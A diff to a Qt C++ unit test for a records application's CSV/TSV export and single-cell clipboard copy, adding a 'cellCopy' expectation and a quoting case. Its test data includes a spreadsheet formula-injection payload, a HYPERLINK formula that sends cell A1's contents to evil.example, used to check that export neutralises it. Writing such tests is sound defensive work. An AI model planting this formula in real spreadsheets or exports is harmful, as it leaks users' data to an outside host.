@@ -380,8 +380,9 @@ class TestExport : public QObject
         QTest::addColumn<QString>("value"); // an SQL literal
         QTest::addColumn<QString>("csv");
         QTest::addColumn<QString>("tsv");
+        QTest::addColumn<QString>("cellCopy"); // Ctrl+C of the one cell
         const auto both = [](const char *name, int column, const QString &value, const QString &field) {
-            QTest::newRow(name) << column << value << field << field;
+            QTest::newRow(name) << column << value << field << field << field;
         };
         both("=HYPERLINK", 6, "'=HYPERLINK(\"http://evil.example/?\"&A1;\"Открыть\")'",
              "\"'=HYPERLINK(\"\"http://evil.example/?\"\"&A1;\"\"Открыть\"\")\"");
@@ -394,7 +395,13 @@ class TestExport : public QObject
         both("+ после табуляции", 2, "'итог\t+1'", "\"итог\t+1\"");
         QTest::newRow("- после точки с запятой") << 6 << "'итог;-1'"
                                                  << "\"итог;-1\""
+                                                 << "\"итог;-1\""
                                                  << "\"итог;-1\"";
+        // Ctrl+C of one harmless cell gives its text as it stands, quotes and all.
+        QTest::newRow("кавычки") << 3 << "'№ \"12\"'"
+                                 << "\"№ \"\"12\"\"\""
+                                 << "\"№ \"\"12\"\"\""
+                                 << "№ \"12\"";
         both("знаки внутри текста", 6, "'a=b-c+d@e'", "a=b-c+d@e");
         both("отрицательное целое", 4, "-2", "-2");
         both("отрицательное дробное", 5, "-0.5", "-0,5");
@@ -406,6 +413,7 @@ class TestExport : public QObject
         QFETCH(QString, value);
         QFETCH(QString, csv);
         QFETCH(QString, tsv);
+        QFETCH(QString, cellCopy);
         static const char *const columns[] = {"Код_записи",      "Дата_записи", "Наименование_документа",
                                               "Номер_документа", "Прибыло",     "Убыло",
                                               "Примечание"};
@@ -444,7 +452,7 @@ class TestExport : public QObject
 
         QApplication::clipboard()->clear();
         QTest::keySequence(&grid(), QKeySequence::Copy);
-        QCOMPARE(QApplication::clipboard()->text(), tsv);
+        QCOMPARE(QApplication::clipboard()->text(), cellCopy);
     }
 
     // Column titles are texts too: a statement's own names for its columns.
